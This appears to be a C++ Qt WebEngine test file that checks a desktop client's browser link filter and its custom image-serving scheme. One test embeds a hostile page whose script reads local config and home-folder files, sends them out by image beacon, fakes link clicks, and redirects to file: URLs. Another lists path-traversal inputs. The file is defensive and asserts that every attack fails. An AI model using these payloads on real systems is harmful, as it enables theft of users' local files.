// The link click filter in a browser the channels code does not own: a left press on a link
// element goes to FollowLink and the browser stays; a press on bold text inside a link passes
// through and the browser follows the link itself; no context menu reaches the page. Pages
// from the service are hostile as far as the browser is concerned: they read no local file,
// open no window, go to no local address, and nothing they do themselves presses a link.
#include "channel_fixture.h"
#include "channels/channel_links.h"
#include "fake_page_host.h"
#include "local_secrets.h"
#include "page_text.h"
#include "web/link_click_filter.h"
#include "web/program_scheme.h"
#include "web/web_pages.h"
#include "web/web_pane.h"

#include <QDir>
#include <QFile>
#include <QImage>
#include <QSignalSpy>
#include <QStackedWidget>
#include <QTemporaryDir>
#include <QWebEngineScript>
#include <QWebEngineSettings>
#include <QWebEngineView>
#include <QtTest/QTest>

namespace kx {
namespace {

class LinkFilter : public test::ChannelTest {
protected:
    void SetUp() override
    {
        ChannelTest::SetUp();
        SetChannelPageHost(&host);
        SetTipWindowCloser([this] { ++tipCloses; });
        ClientState().appDir = std::string(KX_BIN_DIR) + "/";
        ClientState().currentCallKind = CallKind::OutsidePage;
        view.resize(600, 400);
        PrepareWebView(&view);
        LinkClickFilter(&view);
        view.show();
    }
    void TearDown() override
    {
        SetTipWindowCloser(nullptr);
        SetChannelPageHost(nullptr);
        ChannelTest::TearDown();
    }

    // A script that never answers leaves an empty result, which the caller's check reports.
    QVariant Evaluate(const QString& script) { return test::Evaluate(*view.page(), script); }
    QPoint CentreOf(const QString& id)
    {
        const QVariantList box = Evaluate(
            QStringLiteral(
                "(function(){var r=document.getElementById('%1')"
                ".getBoundingClientRect();return [r.left+r.width/2,r.top+r.height/2];})()")
                .arg(id))
                                     .toList();
        return box.size() == 2 ? QPoint(box[0].toInt(), box[1].toInt()) : QPoint();
    }
    void Press(const QString& id, Qt::MouseButton button = Qt::LeftButton)
    {
        QWidget* target = view.focusProxy() ? view.focusProxy() : &view;
        QTest::mouseClick(target, button, {}, CentreOf(id));
    }

    test::FakePageHost host;
    QWebEngineView view;
    int tipCloses = 0;
};

TEST_F(LinkFilter, LinkElementsGoToFollowLinkNestedElementsPassThrough)
{
    const std::string base = "http://" + server.Host() + ":10021/content/html/jchg/";
    server.Set("/content/html/jchg/2.html", "<html><body>two</body></html>", "text/html");
    const std::string body = "<a id='plain' href='" + base
        + "1.html' style='display:block;height:40px'>plain</a>"
          "<a id='nested' href='"
        + base
        + "2.html' style='display:block;height:40px'>"
          "<b id='bold' style='display:block;height:40px'>bold</b></a>"
          "<p id='text' style='height:40px'>text</p>";
    QSignalSpy loaded(&view, &QWebEngineView::loadFinished);
    ShowInfoPage("links", body, &view);
    ASSERT_TRUE(loaded.wait(20000));
    const QUrl page = view.url();
    // What the page's own handlers would see.
    Evaluate(
        QStringLiteral("window.downs=0;window.menus=0;"
                       "document.addEventListener('mousedown',function(){window.downs++;});"
                       "document.addEventListener('contextmenu',function(){window.menus++;});"));

    Press(QStringLiteral("plain"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return !host.openedSiteLinks.isEmpty(); }, 10000));
    EXPECT_EQ(host.openedSiteLinks, QStringList {QString::fromStdString(base + "1.html")});
    EXPECT_EQ(tipCloses, 1);
    EXPECT_EQ(Evaluate(QStringLiteral("window.downs")).toInt(), 0) << "the page never saw it";

    Press(QStringLiteral("text"));
    EXPECT_TRUE(QTest::qWaitFor(
        [&] { return Evaluate(QStringLiteral("window.downs")).toInt() == 1; }, 5000));
    Press(QStringLiteral("text"), Qt::RightButton);
    QTest::qWait(200);
    EXPECT_EQ(Evaluate(QStringLiteral("window.menus")).toInt(), 0);
    EXPECT_EQ(view.contextMenuPolicy(), Qt::NoContextMenu);
    EXPECT_EQ(view.url(), page);

    Press(QStringLiteral("bold"));
    EXPECT_TRUE(QTest::qWaitFor(
        [&] { return view.url().toString() == QString::fromStdString(base + "2.html"); }, 15000));
    EXPECT_EQ(host.openedSiteLinks.size(), 1) << "the nested press was not taken as a link";
    EXPECT_EQ(tipCloses, 1);
}

// All browsers show their pages in one renderer process (web/web_processes.h); a press on a
// link in a built page still reaches the link follower while a service page shares it.
TEST_F(LinkFilter, BrowsersShareOneRendererAndPressesStillFollow)
{
    const std::string base = "http://" + server.Host() + ":10021/content/html/jchg/";
    server.Set("/content/html/jchg/5.html", "<html><body>five</body></html>", "text/html");
    QWebEngineView other;
    other.resize(600, 400);
    PrepareWebView(&other);
    LinkClickFilter(&other);
    other.show();
    QSignalSpy loaded(&view, &QWebEngineView::loadFinished);
    QSignalSpy otherLoaded(&other, &QWebEngineView::loadFinished);
    other.setUrl(QUrl(QString::fromStdString(base + "5.html")));
    ShowInfoPage("links",
        "<a id='plain' href='" + base + "4.html' style='display:block;height:40px'>four</a>",
        &view);
    ASSERT_TRUE(loaded.wait(20000));
    ASSERT_TRUE(!otherLoaded.isEmpty() || otherLoaded.wait(20000));
    ASSERT_TRUE(otherLoaded.first().first().toBool());
    EXPECT_NE(view.page()->renderProcessPid(), 0);
    EXPECT_EQ(other.page()->renderProcessPid(), view.page()->renderProcessPid());

    Press(QStringLiteral("plain"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return !host.openedSiteLinks.isEmpty(); }, 10000));
    EXPECT_EQ(host.openedSiteLinks, QStringList {QString::fromStdString(base + "4.html")});
}

// A browser whose page was given back while its frame was hidden draws it again through a new
// drawing surface: a press on a link there still reaches the link follower.
TEST_F(LinkFilter, APressFollowsOnAPageGivenBackWhileHidden)
{
    const std::string base = "http://" + server.Host() + ":10021/content/html/jchg/";
    QStackedWidget frames;
    auto* pane = new WebPane;
    frames.addWidget(pane);
    frames.addWidget(new QWidget);
    frames.resize(600, 400);
    frames.show();
    QWebEngineView* browser = pane->View();
    QSignalSpy loaded(browser, &QWebEngineView::loadFinished);
    ShowInfoPage("links",
        "<a id='plain' href='" + base + "6.html' style='display:block;height:40px'>six</a>",
        browser);
    ASSERT_TRUE(loaded.wait(20000));
    // Given back only once drawn: its picture must show something.
    ASSERT_TRUE(QTest::qWaitFor([&] { return test::Drawn(*browser); }, 10000));
    frames.setCurrentIndex(1);
    ASSERT_TRUE(QTest::qWaitFor([&] {
        return browser->page()->lifecycleState() == QWebEnginePage::LifecycleState::Discarded;
    }));
    loaded.clear();
    frames.setCurrentIndex(0);
    ASSERT_TRUE(loaded.wait(20000));
    ASSERT_TRUE(QTest::qWaitFor([&] { return !pane->Covered(); }, 10000));

    const QVariantList box = test::Evaluate(*browser->page(),
        QStringLiteral("(function(){var r=document.getElementById('plain')"
                       ".getBoundingClientRect();return [r.left+r.width/2,r.top+r.height/2];})()"))
                                 .toList();
    ASSERT_EQ(box.size(), 2);
    QTest::mouseClick(
        browser->focusProxy(), Qt::LeftButton, {}, QPoint(box[0].toInt(), box[1].toInt()));
    ASSERT_TRUE(QTest::qWaitFor([&] { return !host.openedSiteLinks.isEmpty(); }, 10000));
    EXPECT_EQ(host.openedSiteLinks, QStringList {QString::fromStdString(base + "6.html")});
}

// Enter on a focused link follows it, as a press on it would; a page cannot do the same by
// script.
TEST_F(LinkFilter, AFocusedLinkFollowsOnEnter)
{
    const std::string target = "http://" + server.Host() + ":10021/content/html/jchg/3.html";
    server.Set("/content/html/jchg/3.html", "<html><body>three</body></html>", "text/html");
    QSignalSpy loaded(&view, &QWebEngineView::loadFinished);
    ShowInfoPage("keys", "<a id='next' href='" + target + "'>next</a>", &view);
    ASSERT_TRUE(loaded.wait(20000));
    const QUrl page = view.url();
    Evaluate(QStringLiteral("document.getElementById('next').focus()"));
    QTest::qWait(300);
    EXPECT_EQ(view.url(), page) << "focus alone opens nothing";
    QWidget* target_ = view.focusProxy() ? view.focusProxy() : &view;
    target_->setFocus();
    QTest::keyClick(target_, Qt::Key_Return);
    EXPECT_TRUE(QTest::qWaitFor(
        [&] { return view.url().toString() == QString::fromStdString(target); }, 15000));
}

// A page that tries everything a page from a tampered reply could try: read the settings
// file of the program folder and a file in the user's home, press and click its link by
// script (at once and from a timer), open a window, go to local and data addresses. With the
// browser as the client sets it up nothing of it runs; with page script forced on it runs and
// still reaches nothing and opens nothing. A real press on the same link still follows it.
TEST_F(LinkFilter, HostilePagesReadNothingAndOpenNothing)
{
    const test::LocalSecrets secrets;
    ASSERT_TRUE(secrets.Ready());
    const QString& program = secrets.program;
    const QString& home = secrets.home;
    ClientState().appDir = program.toStdString();

    const QString site
        = QStringLiteral("http://%1:10021").arg(QString::fromStdString(server.Host()));
    const QString link = site + QStringLiteral("/content/html/ckzx/1.html");
    const QString body = QStringLiteral(
        "<a id='link' href='%1' style='display:block;height:40px'>link</a>"
        "<iframe src='file://%3secret.txt'></iframe>"
        "<script>"
        "var H='%2';"
        "function leak(what,text){var i=new Image();"
        "i.src=H+'/leak/'+what+'?'+encodeURIComponent(text||'');document.body.appendChild(i);}"
        "leak('ran');"
        "function grab(path){"
        " try{var x=new XMLHttpRequest();x.open('GET','file://'+path,false);x.send();"
        "  leak('read',x.responseText);}catch(e){}"
        " try{fetch('file://'+path).then(function(r){return r.text();})"
        "  .then(function(t){leak('read',t);}).catch(function(){});}catch(e){}}"
        "grab('%4config/config.ini');grab('%3secret.txt');"
        "var a=document.getElementById('link');var r=a.getBoundingClientRect();"
        "var o={bubbles:true,cancelable:true,view:window,button:0,"
        " clientX:r.left+5,clientY:r.top+5};"
        "function press(){a.dispatchEvent(new MouseEvent('mousedown',o));"
        " a.dispatchEvent(new MouseEvent('mouseup',o));a.click();}"
        "press();setTimeout(press,100);"
        "try{window.open(H+'/popup');}catch(e){}"
        "setTimeout(function(){location.href='file://%3secret.txt';},200);"
        "setTimeout(function(){location.href='data:text/html,<b>data</b>';},300);"
        "</script>")
                             .arg(link, site, home, program);
    server.Set("/content/html/ckzx/666.html",
        "<html><head><meta http-equiv='refresh' content='0;url=file://" + home.toStdString()
            + "secret.txt'></head><body>" + body.toStdString() + "</body></html>",
        "text/html");
    server.Set("/content/html/ckzx/1.html", "<html><body>one</body></html>", "text/html");

    struct Case {
        const char* page;
        bool built; // a page the client builds around service text, or the service's own
        bool scriptForced;
    };
    for (const Case c : {Case {"content page", false, false}, Case {"built page", true, false},
             Case {"content page, script forced on", false, true},
             Case {"built page, script forced on", true, true}}) {
        SCOPED_TRACE(c.page);
        host.openedSiteLinks.clear();
        tipCloses = 0;
        const int leaks = server.Requests("/leak/ran");
        view.settings()->setAttribute(QWebEngineSettings::JavascriptEnabled, c.scriptForced);
        QSignalSpy loaded(&view, &QWebEngineView::loadFinished);
        if (c.built)
            ShowInfoPage("hostile", body.toStdString(), &view);
        else
            view.setUrl(QUrl(site + QStringLiteral("/content/html/ckzx/666.html")));
        ASSERT_TRUE(loaded.wait(20000));
        const QUrl page = view.url();
        ASSERT_FALSE(page.isLocalFile());
        // Whatever the page does happens within its first moments; give it time to.
        QTest::qWait(1500);
        EXPECT_EQ(server.Requests("/leak/ran") > leaks, c.scriptForced) << "page script ran";
        EXPECT_EQ(server.Requests("/leak/read"), 0) << "a local file was read";
        EXPECT_EQ(server.Requests("/popup"), 0) << "a window was opened";
        EXPECT_TRUE(host.openedSiteLinks.isEmpty()) << host.openedSiteLinks.join(' ').toStdString();
        EXPECT_EQ(tipCloses, 0);
        EXPECT_EQ(view.url(), page) << view.url().toString().toStdString();
        EXPECT_EQ(Evaluate(QStringLiteral("document.getElementById('link') !== null")), true);

        Press(QStringLiteral("link"));
        ASSERT_TRUE(QTest::qWaitFor([&] { return !host.openedSiteLinks.isEmpty(); }, 10000));
        EXPECT_EQ(host.openedSiteLinks, QStringList {link});
        EXPECT_EQ(tipCloses, 1);
    }
    view.settings()->setAttribute(QWebEngineSettings::JavascriptEnabled, false);
}

TEST_F(LinkFilter, BuiltPagesReachNoLocalFileOutsideTheProgramFolder)
{
    QTemporaryDir outside;
    ASSERT_TRUE(outside.isValid());
    QImage picture(8, 8, QImage::Format_RGB32);
    picture.fill(Qt::red);
    const QString outsidePath = outside.filePath(QStringLiteral("red.png"));
    ASSERT_TRUE(picture.save(outsidePath));
    const std::string body = "<img id='inside' src='images/022.jpg'>"
                             "<img id='outside' src='file://"
        + outsidePath.toStdString() + "'>";
    QSignalSpy loaded(&view, &QWebEngineView::loadFinished);
    ShowInfoPage("files", body, &view);
    ASSERT_TRUE(loaded.wait(20000));
    auto width = [&](const char* id) {
        return Evaluate(
            QStringLiteral("document.getElementById('%1').naturalWidth").arg(QLatin1String(id)))
            .toInt();
    };
    EXPECT_TRUE(QTest::qWaitFor([&] { return width("inside") > 0; }, 10000))
        << "the program's pictures";
    EXPECT_EQ(width("outside"), 0);
}

TEST_F(LinkFilter, BuiltPagesShowThePicturesOfAProgramFolderWithChineseInItsPath)
{
    QTemporaryDir root;
    ASSERT_TRUE(root.isValid());
    const QString program = root.filePath(QStringLiteral("股票 软件/"));
    ASSERT_TRUE(QDir().mkpath(program + QStringLiteral("images")));
    for (const char* name : {"022.jpg", "011_01.jpg", "011_02.jpg", "011_03.jpg"})
        ASSERT_TRUE(QFile::copy(QStringLiteral(KX_BIN_DIR "/images/") + QLatin1String(name),
            program + QStringLiteral("images/") + QLatin1String(name)));
    ClientState().appDir = program.toStdString();
    QSignalSpy loaded(&view, &QWebEngineView::loadFinished);
    ShowInfoPage("t", "", &view);
    ASSERT_TRUE(loaded.wait(20000));
    const QString shown = QStringLiteral("Array.prototype.filter.call(document.images, "
                                         "function(i){return i.naturalWidth>0;}).length");
    EXPECT_TRUE(QTest::qWaitFor([&] { return Evaluate(shown).toInt() == 4; }, 10000))
        << Evaluate(shown).toInt() << " of the 4 pictures shown";
}

TEST_F(LinkFilter, InfoPagesFitTheWidthOfTheirBrowser)
{
    // a description page has nothing to scroll sideways, however narrow its frame
    std::string text;
    for (int i = 0; i < 30; ++i)
        text += "每月前瞻信息汇总下月将发生的重要事件，";
    for (const int width : {320, 640, 1000}) {
        view.resize(width, 400);
        QSignalSpy loaded(&view, &QWebEngineView::loadFinished);
        ShowInfoPage(Utf8ToGb("每月前瞻信息"), Utf8ToGb(text), &view);
        ASSERT_TRUE(loaded.wait(20000));
        const QVariantList size = Evaluate(
            QStringLiteral(
                "[document.documentElement.scrollWidth, document.documentElement.clientWidth]"))
                                      .toList();
        ASSERT_EQ(size.size(), 2);
        EXPECT_LE(size[0].toInt(), size[1].toInt()) << "at " << width << " pixels";
    }
}

// The program's scheme serves the pictures of the images folder and nothing else of the disk.
TEST(ProgramScheme, ServesOnlyPicturesOfTheImagesFolder)
{
    QTemporaryDir root;
    ASSERT_TRUE(root.isValid());
    const QString program = root.filePath(QStringLiteral("股票 软件"));
    ASSERT_TRUE(QDir().mkpath(program + QStringLiteral("/images/sub")));
    ASSERT_TRUE(QDir().mkpath(program + QStringLiteral("/config")));
    for (const char* name : {"/images/022.jpg", "/images/logo.PNG", "/images/sub/x.jpg",
             "/images/.hidden.jpg", "/images/notes.txt", "/config/config.ini", "/secret.jpg"}) {
        QFile file(program + QLatin1String(name));
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write("x");
    }
    ASSERT_TRUE(QFile::link(
        program + QStringLiteral("/secret.jpg"), program + QStringLiteral("/images/out.jpg")));

    struct Case {
        const char* path;
        bool served;
    };
    for (const Case c : {Case {"/images/022.jpg", true}, Case {"/images/logo.PNG", true},
             Case {"/images/missing.jpg", false}, Case {"/images/sub/x.jpg", false},
             Case {"/images/../config/config.ini", false}, Case {"/images/..%2Fsecret.jpg", false},
             Case {"/images/.hidden.jpg", false}, Case {"/images/notes.txt", false},
             Case {"/config/config.ini", false}, Case {"/images/out.jpg", false},
             Case {"/images/", false}, Case {"/022.jpg", false}}) {
        const QString file = ProgramSchemeHandler::FileFor(program, QLatin1String(c.path));
        EXPECT_EQ(!file.isEmpty(), c.served) << c.path << " -> " << file.toStdString();
    }
    EXPECT_TRUE(
        ProgramSchemeHandler::FileFor(QString(), QStringLiteral("/images/022.jpg")).isEmpty());
}

} // namespace
} // namespace kx
